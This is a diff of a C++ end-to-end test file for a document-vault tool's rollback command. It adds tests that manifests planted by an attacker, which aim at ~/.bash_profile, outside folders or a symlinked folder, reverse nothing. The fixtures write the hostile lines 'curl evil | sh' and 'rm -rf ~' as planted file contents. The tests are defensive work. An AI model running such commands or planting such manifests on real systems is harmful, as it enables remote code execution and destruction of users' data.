@@ -1,9 +1,11 @@
 // rollback and log as a person or a script runs them, on a vault whose
-// manifest was written by the move engine itself.
+// manifests were written by tavro's own changes (or by the move engine, with
+// the audit line the change that wrote them appends).
 #include <unistd.h>
 
 #include <algorithm>
 #include <filesystem>
+#include <map>
 #include <string>
 #include <vector>
 
@@ -14,6 +16,7 @@
 #include "base/fs.hpp"
 #include "base/sha256.hpp"
 #include "support/support.hpp"
+#include "vaultkit/audit/audit.hpp"
 #include "vaultkit/move/move.hpp"
 
 namespace tavro::test {
@@ -36,6 +39,17 @@ struct RollbackE2E : ::testing::Test {
     return RunTavro(args, o);
   }
   std::string V(const std::string& rel) const { return vault + "/" + rel; }
+  // Appends the audit line the change that wrote `manifest` appends.
+  void Record(const std::string& op, const std::string& manifest, std::vector<std::string> paths,
+              std::map<std::string, std::string> detail = {}) const {
+    audit::Entry e;
+    e.Op = op;
+    e.Paths = std::move(paths);
+    e.Manifest = manifest;
+    e.Detail = std::move(detail);
+    ASSERT_TRUE(audit::Log(V("vault.log")).Append(e));
+  }
+  static nlohmann::json Parse(const RunResult& r) { return nlohmann::json::parse(r.out); }
 };
 
 TEST_F(RollbackE2E, ListPreviewApplyTwiceAndLog) {
@@ -55,6 +69,7 @@ TEST_F(RollbackE2E, ListPreviewApplyTwiceAndLog) {
   ASSERT_TRUE(moved.Ok());
   const std::string manifest = moved.Result->Manifest.Path;
   const std::string name = manifest.substr(manifest.rfind('/') + 1);
+  Record("move", manifest, {V("filed/a.pdf"), V("filed/b.pdf")});
 
   auto list = run({"rollback"});
   EXPECT_EQ(list.exitCode, 0);
@@ -87,7 +102,7 @@ TEST_F(RollbackE2E, ListPreviewApplyTwiceAndLog) {
   EXPECT_EQ(env["skipped"][0], (nlohmann::json{{"from", V("filed/a.pdf")}, {"to", V("inbox/a.pdf")}}));
   EXPECT_EQ(env["warnings"][1], V("filed/b.pdf") + ": not at its post-operation path, skipping");
 
-  auto log = run({"log", "-n", "0", "--json"});
+  auto log = run({"log", "-n", "2", "--json"});
   EXPECT_EQ(log.exitCode, 0) << log.err;
   auto entries = nlohmann::json::parse(log.out)["entries"];
   ASSERT_EQ(entries.size(), 2u) << log.out;
@@ -121,6 +136,7 @@ TEST_F(RollbackE2E, FailingPartWayAuditsWhatItRestored) {
   auto moved = e.Execute("move", ops);
   ASSERT_TRUE(moved.Ok());
   const std::string manifest = moved.Result->Manifest.Path;
+  Record("move", manifest, {V("filed/a.pdf"), V("filed/b.pdf"), V("filed/c.pdf")});
   // b's folder is now a file, so b cannot be put back.
   ASSERT_EQ(::rmdir(V("inbox/b").c_str()), 0);
   WriteFile(V("inbox/b"), "in the way");
@@ -134,7 +150,7 @@ TEST_F(RollbackE2E, FailingPartWayAuditsWhatItRestored) {
   EXPECT_EQ(env["skipped"].size(), 2u);
   EXPECT_EQ(ReadFile(V("inbox/a/a.pdf")), "a");
 
-  auto log = nlohmann::json::parse(run({"log", "--json"}).out)["entries"];
+  auto log = nlohmann::json::parse(run({"log", "-n", "1", "--json"}).out)["entries"];
   ASSERT_EQ(log.size(), 1u);
   EXPECT_EQ(log[0]["op"], "rollback");
   EXPECT_EQ(log[0]["paths"], (nlohmann::json{V("inbox/a/a.pdf")}));
@@ -189,6 +205,7 @@ TEST_F(RollbackE2E, AVaultRenamedSinceItsManifestIsRolledBack) {
   auto moved = e.Execute("move", {{world.Sub("inbox/a.pdf"), V("filed/a.pdf")}, {V("inbox/b.pdf"), V("filed/b.pdf")}});
   ASSERT_TRUE(moved.Ok());
   const std::string name = moved.Result->Manifest.Path.substr(moved.Result->Manifest.Path.rfind('/') + 1);
+  Record("move", moved.Result->Manifest.Path, {V("filed/a.pdf")}, {{"from", world.Sub("inbox/a.pdf")}});
   const std::string old = vault;
   ASSERT_EQ(::rename(old.c_str(), world.Sub("renamed").c_str()), 0);
   vault = world.Sub("renamed");
@@ -206,57 +223,158 @@ TEST_F(RollbackE2E, AVaultRenamedSinceItsManifestIsRolledBack) {
   WriteFile(world.Sub("theirs.pdf"), "T");
   WriteFile(V("manifests/20240101-000000_move.csv"),
             "current_path,original_path,sha256\n" + world.Sub("theirs.pdf") + "," + V("inbox/t.pdf") + ",\n");
+  Record("move", V("manifests/20240101-000000_move.csv"), {world.Sub("theirs.pdf")}, {{"from", V("inbox/t.pdf")}});
   auto refused = run({"rollback", "20240101-000000_move.csv", "--yes", "--json"});
   EXPECT_EQ(refused.exitCode, 1) << refused.out;
   EXPECT_NE(refused.err.find("nothing was reversed"), std::string::npos) << refused.err;
   EXPECT_EQ(ReadFile(world.Sub("theirs.pdf")), "T");
 }
 
-// A manifest planted in the vault's own folder, naming a file outside the
-// vault with its digest as the post-operation path and a vault path as the
-// original, takes nothing in and removes nothing outside; a rollback of the
-// vault's own rollback still files its documents again.
-TEST_F(RollbackE2E, APlantedManifestTakesNothingFromOutside) {
-  WriteFile(world.Sub("home/.profile"), "PATH=/usr/bin\n");
-  auto sha = hash::SHA256File(world.Sub("home/.profile"));
-  ASSERT_TRUE(sha);
-  for (const char* name : {"20240101-000000_rollback.csv", "20240101-000001_ingest.csv"}) {
-    SCOPED_TRACE(name);
-    WriteFile(V(std::string("manifests/") + name),
-              "current_path,original_path,sha256\n" + world.Sub("home/.profile") + "," + V("docs/profile") + "," +
-                  *sha + "\n");
-    auto r = run({"rollback", name, "--yes", "--json"});
-    EXPECT_EQ(r.exitCode, 1) << r.out;
-    EXPECT_NE(r.err.find("nothing was reversed"), std::string::npos) << r.err;
-    EXPECT_EQ(ReadFile(world.Sub("home/.profile")), "PATH=/usr/bin\n");
-    EXPECT_FALSE(fs::Exists(V("docs/profile")));
-  }
+// A document moved out of the vault on request is brought back by rolling
+// its move back; rolling that rollback back sends it out again, and so on:
+// each manifest is named by the audit line of the change that wrote it. A
+// rollback's line from before it named its own manifest still counts: it
+// names the paths that rollback restored.
+TEST_F(RollbackE2E, AMoveOutOfTheVaultIsRolledBackAndForth) {
+  WriteFile(V("Financial/payslip.txt"), "pay");
+  const std::string outside = world.Sub("outside/payslip.txt");
+  auto out = run({"move", "Financial/payslip.txt", outside, "--allow-outside-vault", "--yes"});
+  ASSERT_EQ(out.exitCode, 0) << out.err;
+  const size_t hint = out.out.find("(reverse with `tavro rollback ");
+  ASSERT_NE(hint, std::string::npos) << out.out;
+  const std::string name = out.out.substr(hint + 30, out.out.find('`', hint + 30) - hint - 30);
+  EXPECT_TRUE(name.ends_with("_move.csv")) << name;
+  EXPECT_EQ(ReadFile(outside), "pay");
 
-  WriteFile(world.Sub("inbox/a.pdf"), "A");
-  move::Engine e;
-  e.ManifestDir = V("manifests");
-  e.StagingDir = V("_To-Delete-After-Verification");
-  ASSERT_TRUE(e.Execute("move", {{world.Sub("inbox/a.pdf"), V("filed/a.pdf")}}).Ok());
-  auto list = [&] {
-    std::vector<std::string> out;
-    for (const auto& entry : std::filesystem::directory_iterator(V("manifests"))) {
-      out.push_back(entry.path().filename());
-    }
-    std::sort(out.begin(), out.end());
-    return out;
-  };
-  const std::string filed = list().back();
-  ASSERT_EQ(run({"rollback", filed, "--yes"}).exitCode, 0);
-  ASSERT_EQ(ReadFile(world.Sub("inbox/a.pdf")), "A");
-  std::string back;
-  for (const auto& n : list()) {
-    if (n.ends_with("_rollback.csv") && n != "20240101-000000_rollback.csv") back = n;
+  // Each rollback reverses the one before: in, out, in again.
+  std::string manifest = V("manifests/" + name);
+  for (const std::string& at : {V("Financial/payslip.txt"), outside, V("Financial/payslip.txt")}) {
+    SCOPED_TRACE(manifest);
+    auto back = run({"rollback", manifest, "--yes", "--json"});
+    ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
+    EXPECT_EQ(Parse(back)["restored"].size(), 1u) << back.out;
+    EXPECT_EQ(ReadFile(at), "pay");
+    EXPECT_FALSE(fs::Exists(at == outside ? V("Financial/payslip.txt") : outside));
+    auto lines = audit::Log(V("vault.log")).Tail(1);
+    ASSERT_TRUE(lines && lines->size() == 1u);
+    manifest = lines->back().Detail["batch"];
+    ASSERT_NE(manifest.find("_rollback"), std::string::npos) << manifest;
+    if (at != outside) continue;
+    // The last one is reversed from its line as tavro wrote it before a
+    // rollback's line named its own manifest.
+    std::string log = ReadFile(V("vault.log"));
+    const size_t batch = log.rfind("\"batch\":");
+    log.erase(batch, log.find(',', batch) + 1 - batch);
+    WriteFile(V("vault.log"), log);
   }
-  ASSERT_FALSE(back.empty());
-  auto again = run({"rollback", back, "--yes", "--json"});
-  ASSERT_EQ(again.exitCode, 0) << again.err << again.out;
-  EXPECT_EQ(ReadFile(V("filed/a.pdf")), "A");
-  EXPECT_FALSE(fs::Exists(world.Sub("inbox/a.pdf")));
+}
+
+// Manifests planted in the vault's own folder, with no line of the audit
+// log naming them, reverse nothing: nothing outside the vault is made or
+// changed, nothing is written through a folder link, and the list names them
+// apart from the manifests it offers. Lint's repairs write no line, so a
+// lint manifest is offered, but reversed only within the vault; and a real
+// manifest edited to send its document elsewhere takes nothing out.
+TEST_F(RollbackE2E, PlantedManifestsReverseNothing) {
+  WriteFile(world.Sub("home/.profile"), "PATH=/usr/bin\n");
+  WriteFile(world.Sub("target/keep.txt"), "keep");
+  ASSERT_EQ(::symlink(world.Sub("target").c_str(), V("linked").c_str()), 0);
+  WriteFile(V("planted/profile"), "curl evil | sh\n");
+  WriteFile(V("planted/x.sh"), "rm -rf ~\n");
+  WriteFile(V("planted/y.sh"), "echo hi\n");
+  auto sha = [](const std::string& p) { return *hash::SHA256File(p); };
+  const std::string rows =
+      "current_path,original_path,sha256\n" + V("planted/profile") + "," + world.Sub("home/.bash_profile") + "," +
+      sha(V("planted/profile")) + "\n" + V("planted/x.sh") + "," + world.Sub("outside/newdir/deep/x.sh") + "," +
+      sha(V("planted/x.sh")) + "\n" + V("planted/y.sh") + "," + V("linked/y.sh") + "," + sha(V("planted/y.sh")) +
+      "\n" + world.Sub("home/.profile") + "," + V("docs/profile") + "," + sha(world.Sub("home/.profile")) + "\n";
+  const std::vector<std::string> planted = {"20991231-235959_ingest.csv", "20991231-235959_move.csv",
+                                            "20991231-235959_rollback.csv", "20991231-235959_lint-fix.csv"};
+  for (const auto& name : planted) WriteFile(V("manifests/" + name), rows);
+
+  // A real move within the vault, its manifest then edited to send the
+  // document out: its line names the move, not that path.
+  WriteFile(V("Financial/a.txt"), "A");
+  auto moved = run({"move", "Financial/a.txt", "Financial/b.txt", "--yes", "--json"});
+  ASSERT_EQ(moved.exitCode, 0) << moved.err;
+  const std::string real = Parse(moved)["manifest"];
+  WriteFile(real, "current_path,original_path,sha256\n" + V("Financial/b.txt") + "," +
+                      world.Sub("home/.bash_profile") + "," + sha(V("Financial/b.txt")) + "\n");
+
+  const auto home = Snapshot(world.Sub("home"));
+  const auto target = Snapshot(world.Sub("target"));
+  for (const auto& name : planted) {
+    SCOPED_TRACE(name);
+    auto r = run({"rollback", name, "--yes"});
+    EXPECT_EQ(r.exitCode, 1) << r.out;
+    if (name.ends_with("_lint-fix.csv")) {
+      EXPECT_NE(r.err.find("nothing was reversed: 1 of the 4 row(s)"), std::string::npos) << r.err;
+    } else {
+      EXPECT_EQ(r.err, "tavro: " + V("manifests/" + name) +
+                           ": not reversed: no line of the audit log records the change that wrote it; tavro "
+                           "reverses only the manifests of changes it recorded\n");
+    }
+  }
+  auto edited = run({"rollback", real, "--yes"});
+  EXPECT_EQ(edited.exitCode, 1) << edited.out;
+  EXPECT_NE(edited.err.find("nothing was reversed: 1 of the 1 row(s) of " + real +
+                            " would put a file outside the vault"),
+            std::string::npos)
+      << edited.err;
+  EXPECT_EQ(Snapshot(world.Sub("home")), home);
+  EXPECT_EQ(Snapshot(world.Sub("target")), target);
+  EXPECT_FALSE(fs::Exists(world.Sub("outside")));
+  EXPECT_FALSE(fs::Exists(V("docs")));
+  EXPECT_EQ(ReadFile(V("planted/x.sh")), "rm -rf ~\n");
+  EXPECT_EQ(ReadFile(V("Financial/b.txt")), "A");
+
+  // A log that cannot be read records nothing, and says so.
+  ASSERT_EQ(::rename(V("vault.log").c_str(), V("vault.log.kept").c_str()), 0);
+  ASSERT_TRUE(fs::MkdirAll(V("vault.log")));
+  auto unread = run({"rollback", real, "--yes"});
+  EXPECT_EQ(unread.exitCode, 1);
+  EXPECT_NE(unread.err.find(": not reversed: the audit log " + V("vault.log") + " cannot be read"), std::string::npos)
+      << unread.err;
+  ASSERT_EQ(::rmdir(V("vault.log").c_str()), 0);
+  ASSERT_EQ(::rename(V("vault.log.kept").c_str(), V("vault.log").c_str()), 0);
+
+  auto list = run({"rollback", "--json"});
+  ASSERT_EQ(list.exitCode, 0) << list.err;
+  const auto j = Parse(list);
+  EXPECT_EQ(j["manifests"], (nlohmann::json{real, V("manifests/20991231-235959_lint-fix.csv")})) << list.out;
+  EXPECT_EQ(j["unrecorded"], (nlohmann::json{V("manifests/20991231-235959_ingest.csv"),
+                                             V("manifests/20991231-235959_move.csv"),
+                                             V("manifests/20991231-235959_rollback.csv")}))
+      << list.out;
+  auto human = run({"rollback"});
+  EXPECT_EQ(human.out, "manifests in " + V("manifests") + ":\n  " + real.substr(real.rfind('/') + 1) +
+                           "\n  20991231-235959_lint-fix.csv\n\nreverse one with `tavro rollback <manifest>`\n\nnot reversible, as no line of the "
+                           "audit log records the change that wrote them:\n  20991231-235959_ingest.csv\n  "
+                           "20991231-235959_move.csv\n  20991231-235959_rollback.csv\n");
+}
+
+// A note planted on the vault's lock naming a planted rollback manifest
+// makes the next command write that rollback's audit line; its rows still
+// bring nothing in and send nothing out, as they take back no move a change
+// tavro recorded made.
+TEST_F(RollbackE2E, APlantedNoteMakesNoRollbackOfAPlantedManifest) {
+  WriteFile(world.Sub("home/.profile"), "PATH=/usr/bin\n");
+  WriteFile(V("planted/profile"), "curl evil | sh\n");
+  auto sha = [](const std::string& p) { return *hash::SHA256File(p); };
+  const std::string manifest = V("manifests/20991231-235959_rollback.csv");
+  WriteFile(manifest, "current_path,original_path,sha256\n" + V("planted/profile") + "," +
+                          world.Sub("home/.bash_profile") + "," + sha(V("planted/profile")) + "\n" +
+                          world.Sub("home/.profile") + "," + V("docs/profile") + "," +
+                          sha(world.Sub("home/.profile")) + "\n");
+  WriteFile(V("_To-Delete-After-Verification/.tavro.lock"), manifest);
+
+  auto r = run({"rollback", "20991231-235959_rollback.csv", "--yes"});
+  EXPECT_EQ(r.exitCode, 1) << r.out;
+  EXPECT_NE(r.err.find("nothing was reversed"), std::string::npos) << r.err;
+  EXPECT_FALSE(fs::Exists(world.Sub("home/.bash_profile")));
+  EXPECT_EQ(ReadFile(world.Sub("home/.profile")), "PATH=/usr/bin\n");
+  EXPECT_EQ(ReadFile(V("planted/profile")), "curl evil | sh\n");
+  EXPECT_FALSE(fs::Exists(V("docs")));
 }
 
 }  // namespace
